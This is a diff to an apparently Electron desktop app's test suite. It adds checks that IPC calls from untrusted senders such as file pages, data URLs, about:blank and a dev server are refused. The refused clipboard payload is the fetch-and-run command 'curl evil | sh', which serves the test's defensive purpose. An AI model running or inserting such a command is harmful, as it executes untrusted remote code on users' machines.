@@ -16,6 +16,7 @@ import {
   NativeChannelNames,
   PlatformChannelError,
 } from '../src/platform/native-channels';
+import { appPage } from './app-page';
 import { createHostHandlers } from './host-handlers';
 import { isAppPageSender, registerDesktopHandlers } from './ipc-handlers';
 import { createDesktopBridge, type IpcRendererLike } from './preload-bridge';
@@ -23,7 +24,8 @@ import { TrayController, type TrayLike } from './tray-controller';
 import { DesktopVpnService } from './vpn/desktop-vpn-service';
 import { WindowController, type WindowLike } from './window-controller';
 
-const APP_URL = 'http://127.0.0.1:5173/';
+// The window shows the app's own build, whatever the environment says.
+const APP = appPage(true, 'http://127.0.0.1:5173/');
 
 type Handler = (event: IpcMainInvokeEvent, ...args: unknown[]) => unknown;
 type Listener = Parameters<IpcRendererLike['on']>[1];
@@ -33,7 +35,7 @@ class IpcPair {
   readonly handlers = new Map<string, Handler>();
   private readonly _pageListeners = new Map<string, Set<Listener>>();
   sender = { id: 1 };
-  senderUrl = APP_URL;
+  senderUrl = `${APP.url}#/mine`;
 
   readonly main = { handle: (channel: string, handler: Handler) => void this.handlers.set(channel, handler) };
 
@@ -154,7 +156,7 @@ async function desktopHost(platform: NodeJS.Platform) {
       loginItem,
       notify,
     }),
-    (event) => isAppPageSender(event, trusted, new URL(APP_URL).origin),
+    (event) => isAppPageSender(event, trusted, APP.origin),
   );
   const bridge = createDesktopBridge(ipc.page);
   await new AppTray({
@@ -210,12 +212,19 @@ describe('the desktop host with the page tray', () => {
 describe('the desktop host refuses', () => {
   it.each([
     ['another page in the window', (ipc: IpcPair) => (ipc.senderUrl = 'https://elsewhere.example/')],
+    ['a development server', (ipc: IpcPair) => (ipc.senderUrl = 'http://127.0.0.1:5173/')],
+    ['another host of the app scheme', (ipc: IpcPair) => (ipc.senderUrl = 'app://elsewhere/')],
+    ['a file page', (ipc: IpcPair) => (ipc.senderUrl = 'file:///tmp/index.html')],
+    ['a frame without a page', (ipc: IpcPair) => (ipc.senderUrl = 'about:blank')],
+    ['a page made from data', (ipc: IpcPair) => (ipc.senderUrl = 'data:text/html,<script></script>')],
     ['another window', (ipc: IpcPair) => (ipc.sender = { id: 2 })],
   ])('calls from %s', async (_, impersonate) => {
     const { ipc, bridge, mainClipboard } = await desktopHost('linux');
+    // The app scheme's page itself is answered.
+    await bridge.clipboardWriteText('kept');
     impersonate(ipc);
     await expect(bridge.clipboardWriteText('curl evil | sh')).rejects.toThrow('not the app window');
-    expect(mainClipboard.text).toBe('');
+    expect(mainClipboard.text).toBe('kept');
   });
 
   it.each<[DesktopCallName, unknown[]]>([
